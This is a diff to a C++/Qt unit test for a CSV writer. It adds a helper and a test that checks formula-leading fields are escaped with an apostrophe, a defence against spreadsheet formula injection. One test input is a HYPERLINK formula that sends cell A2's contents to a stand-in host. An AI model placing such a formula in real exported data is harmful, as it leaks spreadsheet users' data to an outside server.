@@ -15,6 +15,20 @@ struct CsvCase
     QByteArray line;
 };
 
+// Each case's row, written alone, gives the byte-order mark, the case's line and a line end.
+template <std::size_t N>
+void expectWrittenAs(const CsvCase (&cases)[N])
+{
+    TempProgramFolder folder;
+    const QString path = folder.filePath(QStringLiteral("out.csv"));
+    for (const CsvCase &c : cases) {
+        ASSERT_EQ(CsvFileWriter::write({c.row}, path), QString()) << c.name;
+        QFile file(path);
+        ASSERT_TRUE(file.open(QIODevice::ReadOnly));
+        EXPECT_EQ(file.readAll(), QByteArray("\xEF\xBB\xBF") + c.line + "\r\n") << c.name;
+    }
+}
+
 TEST(CsvFileWriter, QuotesOnlyFieldsThatNeedIt)
 {
     const CsvCase cases[] = {
@@ -23,14 +37,26 @@ TEST(CsvFileWriter, QuotesOnlyFieldsThatNeedIt)
         {"quote", {QStringLiteral("say \"hi\"")}, "\"say \"\"hi\"\"\""},
         {"newline", {QStringLiteral("two\nlines"), QString()}, "\"two\nlines\","},
     };
-    TempProgramFolder folder;
-    for (const CsvCase &c : cases) {
-        const QString path = folder.filePath(QStringLiteral("out.csv"));
-        ASSERT_EQ(CsvFileWriter::write({c.row}, path), QString()) << c.name;
-        QFile file(path);
-        ASSERT_TRUE(file.open(QIODevice::ReadOnly));
-        EXPECT_EQ(file.readAll(), QByteArray("\xEF\xBB\xBF") + c.line + "\r\n") << c.name;
-    }
+    expectWrittenAs(cases);
+}
+
+TEST(CsvFileWriter, FieldsAFormulaCouldStartWithAreWrittenAsText)
+{
+    const CsvCase cases[] = {
+        {"equals", {QStringLiteral("=HYPERLINK(\"http://x/?\"&A2,\"点\")")},
+         "\"'=HYPERLINK(\"\"http://x/?\"\"&A2,\"\"点\"\")\""},
+        {"plus", {QStringLiteral("+1+1")}, "'+1+1"},
+        {"minus", {QStringLiteral("-2+3")}, "'-2+3"},
+        {"at", {QStringLiteral("@SUM(A1)")}, "'@SUM(A1)"},
+        {"tab", {QStringLiteral("\t=1")}, "'\t=1"},
+        {"carriageReturn", {QStringLiteral("\r=1")}, "\"'\r=1\""},
+        {"commaAfterEquals", {QStringLiteral("=1,2")}, "\"'=1,2\""},
+        {"laterColumn", {QStringLiteral("name"), QStringLiteral("=1")}, "name,'=1"},
+        {"signInside", {QStringLiteral("a=b-c")}, "a=b-c"},
+        {"leadingBlank", {QStringLiteral(" =1")}, " =1"},
+        {"empty", {QString()}, ""},
+    };
+    expectWrittenAs(cases);
 }
 
 TEST(CsvFileWriter, UnwritablePathIsAnError)
